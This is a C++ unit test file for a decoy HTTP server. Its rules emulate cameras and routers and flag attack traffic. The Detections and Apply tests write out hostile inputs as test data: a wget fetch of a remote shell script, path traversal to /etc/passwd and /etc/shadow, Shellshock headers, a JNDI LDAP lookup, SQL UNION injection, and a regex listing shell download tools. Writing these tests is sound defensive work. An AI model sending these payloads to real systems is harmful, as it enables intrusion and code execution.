#include "httpconfig/httpconfig.h"

#include <gtest/gtest.h>

#include <random>
#include <string>

namespace httpconfig {
namespace {

// A small valid pack; each row of the table below changes one thing in it.
const std::string kBase =
    "version: 1\n"
    "routes:\n"
    "- id: home\n"
    "  device: Home router\n"
    "  match: {paths: [/]}\n"
    "  response: {body: hi}\n";

std::string WithRoute(const std::string& route) { return kBase + route; }
std::string WithDetection(const std::string& detection) { return kBase + "detections:\n" + detection; }
std::string Route(const std::string& extra) {
  return "- id: extra\n  device: Camera\n" + extra;
}
std::string Routes(int n) {
  std::string text = "version: 1\nroutes:\n";
  for (int i = 0; i < n; ++i) text += "- {id: r" + std::to_string(i) + ", device: D}\n";
  return text;
}
std::string Detections(int n) {
  std::string text = kBase + "detections:\n";
  for (int i = 0; i < n; ++i) {
    text += "- {id: d" + std::to_string(i) + ", policy: risk.exploit, summary: S, match: {paths: [/x]}}\n";
  }
  return text;
}

TEST(Parse, EveryRuleHasItsMessage) {
  struct Case {
    std::string text;
    std::string error;  // empty: accepted
  };
  const std::string big(513, 'a');
  std::string padded = kBase + "#";
  padded.resize(kMaxPackBytes, 'x');
  const Case cases[] = {
      {"", "HTTP rules must be 1–24 KiB"},
      {padded + "x", "HTTP rules must be 1–24 KiB"},
      {padded, ""},
      {"version: 1\nroutes: [\n", "yaml: line 3: found unexpected end of stream inside a flow collection"},
      {WithRoute(Route("  match: &m {paths: [/a]}\n- id: again\n  device: D\n  match: *m\n")),
       "HTTP rules cannot contain YAML aliases, anchors or custom tags"},
      {WithRoute(Route("  response: !fancy {body: x}\n")), "HTTP rules cannot contain YAML aliases, anchors or custom tags"},
      {WithRoute(Route("  response: !!map {body: !!str x, status: !!int 201}\n")), ""},
      {WithRoute(Route("  response: {cookie: a=b}\n")), "yaml: line 9: unknown key \"cookie\" in a response"},
      {kBase + "extra: 1\n", "yaml: line 7: unknown key \"extra\" in the rules pack"},
      {"version: '1'\n", "yaml: line 1: cannot read \"1\" as an integer"},
      {"version: 1\nroutes: home\n", "yaml: line 2: cannot read a scalar as a list of routes"},
      {kBase + "---\nversion: 1\n", "HTTP rules require one YAML document"},
      {"version: 2\nroutes:\n- {id: a, device: D}\n", "HTTP rules require version 1, 1–64 routes and at most 16 detections"},
      {"version: 1\nroutes: []\n", "HTTP rules require version 1, 1–64 routes and at most 16 detections"},
      {Routes(64), ""},
      {Routes(65), "HTTP rules require version 1, 1–64 routes and at most 16 detections"},
      {Detections(16), ""},
      {Detections(17), "HTTP rules require version 1, 1–64 routes and at most 16 detections"},
      // Routes.
      {WithRoute("- id: Home\n  device: D\n"), "invalid or duplicate HTTP route \"Home\""},
      {WithRoute("- id: home\n  device: D\n"), "invalid or duplicate HTTP route \"home\""},
      {WithRoute("- id: \"a\\tb\"\n  device: D\n"), "invalid or duplicate HTTP route \"a\\tb\""},
      {WithRoute("- id: " + std::string(65, 'a') + "\n  device: D\n"),
       "invalid or duplicate HTTP route \"" + std::string(65, 'a') + "\""},
      {WithRoute("- id: a\n  device: ''\n"), "invalid or duplicate HTTP route \"a\""},
      {WithRoute("- id: a\n  device: " + std::string(101, 'd') + "\n"), "invalid or duplicate HTTP route \"a\""},
      {WithRoute("- id: a\n  device: \"x\\ty\"\n"), "invalid or duplicate HTTP route \"a\""},
      {WithRoute("- id: a\n  device: D\n  source: " + std::string(301, 's') + "\n"), "invalid or duplicate HTTP route \"a\""},
      {WithRoute("- id: a\n  device: D\n  source: " + std::string(300, 's') + "\n"), ""},
      // The match check, reported with the route.
      {WithRoute(Route("  match: {methods: [A, B, C, D, E, F, G, H, I]}\n")), "route extra: too many match conditions"},
      {WithRoute(Route("  match: {methods: [get]}\n")), "route extra: invalid method"},
      {WithRoute(Route("  match: {methods: [ABCDEFGHIJKLMNOPQ]}\n")), "route extra: invalid method"},
      {WithRoute(Route("  match: {paths: [/a?b]}\n")), "route extra: paths must be absolute paths without queries"},
      {WithRoute(Route("  match: {paths: [a]}\n")), "route extra: paths must be absolute paths without queries"},
      {WithRoute(Route("  match: {headers: {Content-Type: x}}\n")), "route extra: match header names must be lowercase"},
      {WithRoute(Route("  match: {headers: {'a b': x}}\n")), "route extra: match header names must be lowercase"},
      {WithRoute(Route("  match: {query: {'': x}}\n")), "route extra: invalid query key"},
      {WithRoute(Route("  match: {query: {" + std::string(65, 'k') + ": x}}\n")), "route extra: invalid query key"},
      {WithRoute(Route("  match: {pathRegex: " + big + "}\n")), "route extra: regex exceeds 512 bytes"},
      {WithRoute(Route("  match: {pathRegex: '" + std::string(512, 'a') + "'}\n")), ""},
      {WithRoute(Route("  match: {pathRegex: '('}\n")), "route extra: invalid RE2 expression: missing closing ): `(`"},
      {WithRoute(Route("  match: {bodyRegex: '(a)\\1'}\n")),
       "route extra: invalid RE2 expression: backreferences are not supported: `\\1`"},
      {WithRoute(Route("  match: {inputRegex: '(?=x)'}\n")),
       "route extra: invalid RE2 expression: lookahead and lookbehind are not supported: `(?=`"},
      {WithRoute(Route("  match: {headers: {x-a: '['}}\n")), "route extra: invalid RE2 expression: missing closing ]: `[`"},
      {WithRoute(Route("  match: {query: {a: '*'}}\n")),
       "route extra: invalid RE2 expression: missing argument to repetition operator: `*`"},
      // The response.
      {WithRoute(Route("  response: {status: 204}\n")), "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {status: 304}\n")), "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {status: 199}\n")), "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {status: 600}\n")), "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {status: 200}\n")), ""},
      {WithRoute(Route("  response: {status: 205}\n")), ""},
      {WithRoute(Route("  response: {status: 599}\n")), ""},
      {WithRoute(Route("  response: {body: " + std::string(8193, 'b') + "}\n")),
       "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {body: " + std::string(8192, 'b') + "}\n")), ""},
      {WithRoute(Route("  response: {headers: {a: 1, b: 1, c: 1, d: 1, e: 1, f: 1, g: 1, h: 1, i: 1, j: 1, k: 1, l: 1, m: 1}}\n")),
       "route extra: response exceeds limits or has unsupported status"},
      {WithRoute(Route("  response: {builtin: shell}\n")), "unknown response builtin"},
      {WithRoute(Route("  response: {builtin: login, body: x}\n")), "choose a body or a builtin response"},
      {WithRoute(Route("  response: {headers: {'a b': x}}\n")), "invalid response header"},
      {WithRoute(Route("  response: {headers: {x-a: \"a\\nb\"}}\n")), "invalid response header"},
      {WithRoute(Route("  response: {headers: {x-a: " + std::string(513, 'v') + "}}\n")), "invalid response header"},
      {WithRoute(Route("  response: {headers: {X-Frame-Options: DENY, x-frame-options: DENY}}\n")), "invalid response header"},
      {WithRoute(Route("  response: {headers: {Set-Cookie: a=b}}\n")), "response framing, cookies and encodings are host controlled"},
      {WithRoute(Route("  response: {headers: {Transfer-Encoding: chunked}}\n")),
       "response framing, cookies and encodings are host controlled"},
      {WithRoute(Route("  response: {headers: {Location: //evil.example/}}\n")), "redirects must stay on this decoy"},
      {WithRoute(Route("  response: {headers: {Location: 'http://evil.example/'}}\n")), "redirects must stay on this decoy"},
      {WithRoute(Route("  response: {headers: {Location: '/\\evil'}}\n")), "redirects must stay on this decoy"},
      {WithRoute(Route("  response: {status: 302, headers: {Location: /login}}\n")), ""},
      // Detections.
      {WithDetection("- {id: home, policy: risk.exploit, summary: S, match: {paths: [/x]}}\n"), "invalid detection"},
      {WithDetection("- {id: d, policy: risk.exploit, summary: '', match: {paths: [/x]}}\n"), "invalid detection"},
      {WithDetection("- {id: d, policy: risk.exploit, summary: " + std::string(181, 's') + ", match: {paths: [/x]}}\n"),
       "invalid detection"},
      {WithDetection("- {id: d, policy: risk.exploit, summary: S, match: {methods: [get]}}\n"), "invalid method"},
      {WithDetection("- {id: d, policy: risk.exploit, summary: S, match: {methods: [POST]}}\n"),
       "detections need an input condition"},
      {WithDetection("- {id: d, policy: risk.legacy, summary: S, match: {paths: [/x]}}\n"), "unknown detection policy"},
      {WithDetection("- {id: d, policy: access.authentication, summary: S, match: {query: {user: .}}}\n"), ""},
  };
  for (const Case& c : cases) {
    auto pack = Parse(c.text);
    if (c.error.empty()) {
      EXPECT_TRUE(pack) << c.text.substr(0, 300) << "\n-> " << (pack ? "" : pack.error());
    } else {
      ASSERT_FALSE(pack) << c.text.substr(0, 300);
      EXPECT_EQ(pack.error(), c.error) << c.text.substr(0, 300);
    }
  }
}

TEST(Parse, DecodesEveryField) {
  auto pack = Parse(
      "version: 1\n"
      "routes:\n"
      "- id: cam\n"
      "  device: Camera\n"
      "  source: notes\n"
      "  match:\n"
      "    methods: [GET, POST]\n"
      "    paths: [/a, /b]\n"
      "    pathRegex: ^/a\n"
      "    headers: {user-agent: curl}\n"
      "    query: {q: x}\n"
      "    bodyRegex: body\n"
      "    inputRegex: input\n"
      "  response:\n"
      "    status: 401\n"
      "    headers: {X-A: b}\n"
      "    body: |\n"
      "      denied\n"
      "    basicAuth: true\n"
      "detections:\n"
      "- id: probe\n"
      "  policy: access.interaction\n"
      "  summary: Probed\n"
      "  match: {paths: [/probe]}\n");
  ASSERT_TRUE(pack) << pack.error();
  Pack want;
  want.version = 1;
  want.routes.push_back({"cam", "Camera", "notes",
                         {{"GET", "POST"}, {"/a", "/b"}, "^/a", {{"user-agent", "curl"}}, {{"q", "x"}}, "body", "input"},
                         {401, {{"X-A", "b"}}, "denied\n", "", true}});
  Detection d;
  d.id = "probe";
  d.policy = "access.interaction";
  d.summary = "Probed";
  d.match.paths = {"/probe"};
  want.detections.push_back(d);
  EXPECT_EQ(*pack, want);
}

// Damaged packs, as an editor or an attacker might hand them over: Parse answers each with a pack
// or one of its messages, and the same way every time.
TEST(Parse, SurvivesDamagedPacks) {
  const std::string original(DefaultPackText());
  const std::string alphabet = " \n\t-:#'\"[]{},&*!|>%@?\\az09.()";
  std::mt19937 rng(99);
  for (int i = 0; i < 1500; ++i) {
    std::string text = original;
    const int edits = 1 + static_cast<int>(rng() % 4);
    for (int e = 0; e < edits; ++e) {
      const size_t at = rng() % text.size();
      const char c = alphabet[rng() % alphabet.size()];
      switch (rng() % 3) {
        case 0: text[at] = c; break;
        case 1: text.insert(at, 1, c); break;
        default: text.erase(at, 1); break;
      }
    }
    const auto first = Parse(text);
    const auto second = Parse(text);
    ASSERT_EQ(first.has_value(), second.has_value());
    if (!first) {
      EXPECT_FALSE(first.error().empty());
      EXPECT_EQ(first.error(), second.error());
    }
  }
}

TEST(DefaultPack, IsTheBuiltInPack) {
  EXPECT_EQ(DefaultPackText().size(), 3911u);
  auto pack = Parse(DefaultPackText());
  ASSERT_TRUE(pack) << pack.error();
  std::vector<std::string> routes, detections;
  for (const auto& r : pack->routes) routes.push_back(r.id);
  for (const auto& d : pack->detections) detections.push_back(d.id + " " + d.policy);
  EXPECT_EQ(routes, (std::vector<std::string>{"onvif", "reolink-api", "asus-login", "qnap-login", "synology", "hikvision",
                                              "dahua", "router-hnap", "openwrt", "media", "printer", "device-api", "home",
                                              "fallback"}));
  EXPECT_EQ(detections, (std::vector<std::string>{"shell-injection risk.exploit", "command-parameter risk.execution",
                                                  "traversal risk.exploit", "shellshock risk.exploit", "jndi risk.exploit",
                                                  "sql-union risk.exploit"}));
  EXPECT_EQ(pack->detections[1].match.input_regex,
            "(?i)(?:cmd|command|exec)[\"\\x27]?\\s*[=:]\\s*[\"\\x27]?(?:/\\S*/)?(?:wget|curl|tftp|sh|bash|python[23]?|id|"
            "whoami)(?:\\s|[\"\\x27;&]|$)");
  EXPECT_EQ(pack->routes[6].response.body,
            "{\"result\":false,\"error\":{\"code\":268632079,\"message\":\"Authentication required\"}}");
  EXPECT_TRUE(pack->routes[13].match == Match{});
}

class FakeDevice : public Device {
 public:
  bool AcceptsBasicCredentials(std::string_view authorization) const override {
    return authorization == "Basic YWRtaW46YWRtaW4=";
  }
  std::string OnvifAnswer(std::string_view body) const override { return "<onvif>" + std::string(body) + "</onvif>"; }
  std::string PersonaValue(std::string_view key, std::string_view fallback) const override {
    return key == "cameraName" ? "Porch <cam>" : std::string(fallback);
  }
  std::string DeviceSerial() const override { return "ABC123"; }
};

Event BaseEvent(const Request& r) {
  const bool view = r.method == "GET" || r.method == "HEAD" || r.method == "OPTIONS";
  return {view ? "service.probe" : "access.interaction", view ? "request" : "administration",
          view ? "Viewed the simulated device web interface" : "Submitted an administrative request to the simulated device",
          r.method + " " + r.target, view ? "low" : "medium"};
}

Answer MustApply(const Request& r, std::string_view pack = {}) {
  auto a = Apply(pack, r, BaseEvent(r), FakeDevice{});
  EXPECT_TRUE(a) << (a ? "" : a.error());
  return a ? *a : Answer{};
}

std::string RouteOf(const Answer& a) {
  const std::string& e = a.event.evidence;
  return e.substr(12, e.find('\n') - 12);
}

TEST(Apply, DefaultPackRoutes) {
  struct Case {
    std::string method, target, route;
    int status;
  };
  const Case cases[] = {
      {"GET", "/onvif/device_service", "onvif", 200},
      {"GET", "/cgi-bin/api.cgi?cmd=GetDevInfo", "reolink-api", 200},
      {"GET", "/cgi-bin/", "qnap-login", 200},
      {"GET", "/webapi/entry.cgi", "synology", 200},
      {"GET", "/ISAPI/System/deviceInfo", "hikvision", 401},
      {"POST", "/RPC2_Login", "dahua", 200},
      {"GET", "/HNAP1/", "router-hnap", 401},
      {"GET", "/cgi-bin/luci", "openwrt", 200},
      {"GET", "/api/system", "device-api", 200},
      {"GET", "/admin/", "home", 200},
      {"GET", "/%61dmin", "home", 200},
      {"GET", "/no/such/page", "fallback", 404},
      {"OPTIONS", "*", "server-options", 204},
  };
  for (const Case& c : cases) {
    const Answer a = MustApply({c.method, c.target, {}, ""});
    EXPECT_EQ(RouteOf(a), c.route) << c.target;
    EXPECT_TRUE(a.response.starts_with("HTTP/1.1 " + std::to_string(c.status) + " ")) << c.target << "\n" << a.response;
  }
}

TEST(Apply, ResponseBytesAndEvent) {
  const Answer a = MustApply({"GET", "/no/such/page", {{"host", "decoy"}}, ""});
  EXPECT_EQ(a.response,
            "HTTP/1.1 404 Not Found\r\n"
            "Connection: close\r\n"
            "Content-Length: 9\r\n"
            "Content-Security-Policy: default-src 'none'; style-src 'unsafe-inline'; form-action 'self'; "
            "frame-ancestors 'none'; base-uri 'none'\r\n"
            "Content-Type: text/plain\r\n"
            "X-Content-Type-Options: nosniff\r\n"
            "\r\n"
            "Not found");
  EXPECT_EQ(a.event, (Event{"service.probe", "request", "Requested a web path that returned 404 Not Found",
                            "HTTP route: fallback\nEmulated device: Network device\nResponse: HTTP 404 Not Found\n"
                            "GET /no/such/page",
                            "low"}));

  const Answer options = MustApply({"OPTIONS", "*", {}, ""});
  EXPECT_NE(options.response.find("\r\nAllow: GET, HEAD, POST, OPTIONS\r\n"), std::string::npos);
  EXPECT_NE(options.response.find("\r\nContent-Length: 0\r\n"), std::string::npos);
  EXPECT_EQ(options.event.summary, "Requested the web server's supported methods");

  const Answer login = MustApply({"GET", "/Main_Login.asp", {}, ""});
  EXPECT_EQ(login.event.summary, "Requested the ASUS router web interface");
  EXPECT_NE(login.response.find("\r\nServer: httpd/2.0\r\n"), std::string::npos);
  EXPECT_NE(login.response.find("\r\nContent-Type: text/html; charset=utf-8\r\n"), std::string::npos);
  EXPECT_NE(login.response.find("<title>ASUS router</title>"), std::string::npos);
  EXPECT_NE(login.response.find("<input type=\"password\" name=\"password\" placeholder=\"Password\">"), std::string::npos);

  // A POST keeps the front's classification and summary.
  const Answer post = MustApply({"POST", "/login", {}, "user=a"});
  EXPECT_EQ(post.event.detection, "access.interaction");
  EXPECT_EQ(post.event.summary, "Submitted an administrative request to the simulated device");
}

TEST(Apply, Builtins) {
  const Answer onvif = MustApply({"POST", "/onvif/device_service", {}, "<GetDeviceInformation/>"});
  EXPECT_TRUE(onvif.response.ends_with("\r\n\r\n<onvif><GetDeviceInformation/></onvif>"));
  EXPECT_NE(onvif.response.find("Content-Type: application/soap+xml\r\n"), std::string::npos);
  const Answer reolink = MustApply({"GET", "/cgi-bin/api.cgi", {}, ""});
  EXPECT_TRUE(reolink.response.ends_with(
      "[{\"cmd\":\"GetDevInfo\",\"code\":0,\"value\":{\"DevInfo\":{\"name\":\"Porch \\u003ccam\\u003e\","
      "\"model\":\"RLC-510A\",\"serial\":\"ABC123\",\"firmVer\":\"v3.0.0\"}}}]"));
  const Answer status = MustApply({"GET", "/api/", {}, ""});
  EXPECT_TRUE(status.response.ends_with("{\"success\":true,\"device\":\"Home Router\",\"firmware\":\"1.0.0\",\"status\":\"online\"}"));
  const std::string pack = kBase + Route("  match: {paths: [/x]}\n  response: {builtin: login}\n") +
                           "- id: evil\n  device: '<b>&\"Evil\"'\n  match: {paths: [/y]}\n  response: {builtin: login}\n";
  EXPECT_NE(MustApply({"GET", "/y", {}, ""}, pack).response.find("<title>&lt;b&gt;&amp;&#34;Evil&#34;</title>"),
            std::string::npos);
}

TEST(Apply, BasicAuthentication) {
  const Answer denied = MustApply({"GET", "/ISAPI/System/deviceInfo", {}, ""});
  EXPECT_TRUE(denied.response.starts_with("HTTP/1.1 401 Unauthorized\r\n"));
  EXPECT_NE(denied.response.find("\r\nWww-Authenticate: Basic realm=\"Hikvision camera\", charset=\"UTF-8\"\r\n"),
            std::string::npos);
  EXPECT_TRUE(denied.response.ends_with("\r\n\r\nAuthentication required"));
  // The route's own content type stays.
  EXPECT_NE(denied.response.find("\r\nContent-Type: application/xml\r\n"), std::string::npos);
  const Answer wrong = MustApply({"GET", "/ISAPI/System/deviceInfo", {{"authorization", "Basic eDp5"}}, ""});
  EXPECT_TRUE(wrong.response.starts_with("HTTP/1.1 401 "));
  const Answer allowed = MustApply({"GET", "/ISAPI/System/deviceInfo", {{"authorization", "Basic YWRtaW46YWRtaW4="}}, ""});
  EXPECT_TRUE(allowed.response.starts_with("HTTP/1.1 200 OK\r\n"));
  EXPECT_TRUE(allowed.response.ends_with("<deviceType>IPCamera</deviceType></DeviceInfo>"));
  EXPECT_EQ(allowed.response.find("Www-Authenticate"), std::string::npos);
}

TEST(Apply, Detections) {
  struct Case {
    Request request;
    std::string detection, summary;
  };
  const Case cases[] = {
      {{"POST", "/cgi-bin/luci", {}, "cmd=wget%20http://198.51.100.7/x.sh"},
       "risk.execution", "Submitted an execution command through the web interface"},
      {{"GET", "/../../etc/passwd", {}, ""}, "risk.exploit", "Tried to read a system file through path traversal"},
      {{"GET", "/a/..%2F..%2Fetc%2Fshadow", {}, ""}, "risk.exploit", "Tried to read a system file through path traversal"},
      {{"GET", "/", {{"user-agent", "() { :; }; /bin/bash -c id"}}, ""},
       "risk.exploit", "Sent shell command injection indicators to the web interface"},
      {{"GET", "/", {{"referer", "() { ignored; };"}}, ""}, "risk.exploit", "Sent a Shellshock-style command injection value"},
      {{"GET", "/?q=${jndi:ldap://203.0.113.9/a}", {}, ""}, "risk.exploit", "Sent a JNDI lookup injection value"},
      {{"GET", "/?id=1%20UNION%20ALL%20SELECT%20password", {}, ""},
       "risk.exploit", "Sent SQL injection indicators to the web interface"},
      {{"GET", "/", {{"x-note", "union of friends"}}, ""}, "service.probe", "Requested the Network device web interface"},
  };
  for (const Case& c : cases) {
    const Answer a = MustApply(c.request);
    EXPECT_EQ(a.event.detection, c.detection) << c.request.target << " " << c.request.body;
    EXPECT_EQ(a.event.summary, c.summary) << c.request.target << " " << c.request.body;
  }
  // Found only after decoding, and named in the evidence.
  const Answer decoded = MustApply(cases[0].request);
  EXPECT_EQ(decoded.event.kind, "request");
  EXPECT_EQ(decoded.event.severity, "high");
  EXPECT_TRUE(decoded.event.evidence.ends_with("POST /cgi-bin/luci\nDetection rule: command-parameter"));
  Request raw = cases[0].request;
  raw.body = "cmd=wget%2520http://x";  // decoded twice
  EXPECT_EQ(MustApply(raw).event.detection, "risk.execution");
  raw.body = "cmd=wget%252520http://x";  // would need a third decoding
  EXPECT_EQ(MustApply(raw).event.detection, "access.interaction");
}

// A pack prepared ahead, as an engine does when it is instantiated, answers as one parsed at the
// first request; the usual request that warmed its automata leaves no trace.
TEST(Apply, PreparedPackAnswersTheSame) {
  Prepare({});
  EXPECT_EQ(RouteOf(MustApply({"GET", "/cgi-bin/luci", {}, ""})), "openwrt");
  EXPECT_EQ(RouteOf(MustApply({"GET", "/webapi/entry.cgi", {}, ""})), "synology");
  EXPECT_EQ(MustApply({"GET", "/", {{"user-agent", "() { :; }; /bin/bash -c id"}}, ""}).event.detection, "risk.exploit");
  EXPECT_EQ(MustApply({"GET", "/?q=${jndi:ldap://203.0.113.9/a}", {}, ""}).event.summary, "Sent a JNDI lookup injection value");
  const Answer usual = MustApply({"GET", "/", {{"accept", "*/*"}, {"host", "192.0.2.10"}, {"user-agent", "Mozilla/5.0"}}, ""});
  EXPECT_EQ(usual.event.detection, "service.probe");
  EXPECT_EQ(RouteOf(usual), "home");
}

// The same pack under another text is parsed apart and prepared only as requests need it: its
// answers and events are byte for byte those of the built-in pack prepared ahead.
TEST(Apply, PreparedPackAnswersAsOneParsedAtItsFirstRequest) {
  const std::string copy = std::string(DefaultPackText()) + "# a copy\n";
  const Request requests[] = {
      {"GET", "/cgi-bin/luci/admin", {{"user-agent", "Mozilla/5.0 (X11; Linux x86_64)"}}, ""},
      {"HEAD", "/Main_Login.asp", {}, ""},
      {"GET", "/ISAPI/System/deviceInfo", {}, ""},
      {"GET", "/ISAPI/System/deviceInfo", {{"authorization", "Basic YWRtaW46YWRtaW4="}}, ""},
      {"POST", "/onvif/device_service", {}, "<s:Envelope><s:Body><GetDeviceInformation/></s:Body></s:Envelope>"},
      {"GET", "/cgi-bin/api.cgi?cmd=GetDevInfo", {}, ""},
      {"OPTIONS", "*", {}, ""},
      {"GET", "/api/status", {}, ""},
      {"GET", "/nothing/here", {}, ""},
      {"POST", "/login.cgi", {{"content-type", "application/x-www-form-urlencoded"}}, "username=admin&password=%24(wget+x)"},
      {"GET", "/a/%2e%2e/%2e%2e/etc/passwd", {}, ""},
      {"GET", "/?q=1%20UNION%20/**/SELECT%201", {{"cookie", "() { :; }; id"}}, ""},
  };
  std::vector<Answer> parsed;
  for (const Request& r : requests) parsed.push_back(MustApply(r, copy));
  // Only the built-in pack from here on, so that it stays as prepared.
  Prepare({});
  for (size_t i = 0; i < std::size(requests); ++i) {
    const Answer prepared = MustApply(requests[i]);
    EXPECT_EQ(prepared.response, parsed[i].response) << requests[i].method << " " << requests[i].target;
    EXPECT_EQ(prepared.event, parsed[i].event) << requests[i].method << " " << requests[i].target;
  }
}

TEST(Apply, CustomPackKeepsDefaultDetectionsNotRoutes) {
  const std::string pack = kBase + Route("  match: {pathRegex: ^/ext}\n  response: {status: 201, body: made}\n") +
                           "detections:\n"
                           "- {id: probe, policy: access.interaction, summary: Touched the probe, match: {paths: [/probe]}}\n"
                           "- {id: loud, policy: risk.disruption, summary: Loud, match: {headers: {x-loud: .}}}\n";
  const Answer ext = MustApply({"GET", "/extra", {}, ""}, pack);
  EXPECT_EQ(RouteOf(ext), "extra");
  EXPECT_TRUE(ext.response.starts_with("HTTP/1.1 201 Created\r\n"));
  const Answer onvif = MustApply({"GET", "/onvif/x", {}, ""}, pack);
  EXPECT_EQ(RouteOf(onvif), "unmatched");
  EXPECT_TRUE(onvif.response.ends_with("\r\nContent-Type: text/plain; charset=utf-8\r\nX-Content-Type-Options: nosniff\r\n\r\nNot found"));
  EXPECT_EQ(MustApply({"GET", "/probe", {}, ""}, pack).event.summary, "Touched the probe");
  // Ties keep the earlier detection: the default pack's come first.
  const Answer both = MustApply({"GET", "/../../etc/passwd", {{"x-loud", "1"}}, ""}, pack);
  EXPECT_EQ(both.event.summary, "Tried to read a system file through path traversal");
  EXPECT_EQ(MustApply({"GET", "/", {{"x-loud", "1"}}, ""}, pack).event.detection, "risk.disruption");
  // The front's medium event outranks a medium detection only when higher: equal keeps the front's.
  EXPECT_EQ(MustApply({"POST", "/probe", {}, ""}, pack).event.summary,
            "Submitted an administrative request to the simulated device");
  auto raised = RaiseDetections(pack, {"GET", "/probe", {}, ""}, BaseEvent({"GET", "/probe", {}, ""}));
  ASSERT_TRUE(raised);
  EXPECT_EQ(raised->detection, "access.interaction");
  EXPECT_EQ(raised->evidence, "GET /probe\nDetection rule: probe");
}

TEST(Apply, MatchConditions) {
  const std::string pack =
      "version: 1\nroutes:\n"
      "- {id: q, device: D, match: {methods: [GET], query: {mode: ^adv}}, response: {body: q}}\n"
      "- {id: h, device: D, match: {headers: {user-agent: curl}}, response: {body: h}}\n"
      "- {id: b, device: D, match: {methods: [PUT], bodyRegex: secret}, response: {body: b}}\n"
      "- {id: rest, device: D, response: {body: rest}}\n";
  EXPECT_EQ(RouteOf(MustApply({"GET", "/?x=1&mode=basic&mode=advanced", {}, ""}, pack)), "q");
  EXPECT_EQ(RouteOf(MustApply({"GET", "/?mode=%zz&x;y=adv", {}, ""}, pack)), "rest");
  EXPECT_EQ(RouteOf(MustApply({"POST", "/?mode=adv", {}, ""}, pack)), "rest");
  EXPECT_EQ(RouteOf(MustApply({"GET", "/", {{"user-agent", "curl/8.0"}}, ""}, pack)), "h");
  EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "a secret"}, pack)), "b");
  EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "nothing"}, pack)), "rest");
  // Input expressions of a pack's own beside the built-in pack's, one of them the same as a
  // built-in one.
  const std::string inputs =
      "version: 1\nroutes:\n"
      "- {id: t, device: D, match: {inputRegex: 'token=\\d+'}, response: {body: t}}\n"
      "- {id: j, device: D, match: {inputRegex: '(?i)\\$\\{jndi:(?:ldap|ldaps|rmi|dns)://'}, response: {body: j}}\n"
      "- {id: rest, device: D, response: {body: rest}}\n";
  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=12", {}, ""}, inputs)), "t");
  const Answer jndi = MustApply({"GET", "/?q=%24%7Bjndi:ldap://203.0.113.9/a}", {}, ""}, inputs);
  EXPECT_EQ(RouteOf(jndi), "j");
  EXPECT_EQ(jndi.event.summary, "Sent a JNDI lookup injection value");
  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=x", {}, ""}, inputs)), "rest");
}

TEST(Apply, Refusals) {
  const Request r{"GET", "/", {}, ""};
  EXPECT_EQ(Apply("version: 2\n", r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid");
  EXPECT_EQ(RaiseDetections("routes: [", r, BaseEvent(r)).error(), "HTTP rule configuration is invalid");
  const Request bad{"GET", "/%zz", {}, ""};
  EXPECT_EQ(Apply("", bad, BaseEvent(bad), FakeDevice{}).error(), "Invalid HTTP request target");
  const Request tab{"GET", "/a\tb", {}, ""};
  EXPECT_EQ(Apply("", tab, BaseEvent(tab), FakeDevice{}).error(), "Invalid HTTP request target");
}

TEST(Apply, ExpressionsCompileWhenARequestNeedsThem) {
  // The validator refuses the broken expression; applying the pack finds it only when a request
  // reaches the route that holds it, and then refuses the pack as a whole.
  const std::string pack =
      "version: 1\nroutes:\n"
      "- {id: plain, device: D, match: {paths: [/plain]}, response: {body: p}}\n"
      "- {id: broken, device: D, match: {pathRegex: '('}, response: {body: b}}\n";
  EXPECT_EQ(Parse(pack).error(), "route broken: invalid RE2 expression: missing closing ): `(`");
  for (int pass = 0; pass < 2; ++pass) {
    EXPECT_EQ(RouteOf(MustApply({"GET", "/plain", {}, ""}, pack)), "plain") << pass;
    const Request r{"GET", "/other", {}, ""};
    EXPECT_EQ(Apply(pack, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid") << pass;
  }
  // Every request asks the input expressions (the built-in detections do), so a broken one of a
  // pack's own refuses every request.
  const std::string input = "version: 1\nroutes:\n- {id: broken, device: D, match: {inputRegex: '('}, response: {body: b}}\n";
  const Request r{"GET", "/", {}, ""};
  EXPECT_EQ(Apply(input, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid");
}

TEST(Apply, LongEvidenceIsCut) {
  Request r{"POST", "/", {}, std::string(40000, 'b')};
  Event base = BaseEvent(r);
  base.evidence += "\n\n" + r.body;
  auto a = Apply("", r, base, FakeDevice{});
  ASSERT_TRUE(a);
  EXPECT_EQ(a->event.evidence.size(), 32750u + 12u);
  EXPECT_TRUE(a->event.evidence.ends_with("bbb [truncated]"));
  EXPECT_TRUE(a->event.evidence.starts_with("HTTP route: home\n"));
}

}  // namespace
}  // namespace httpconfig
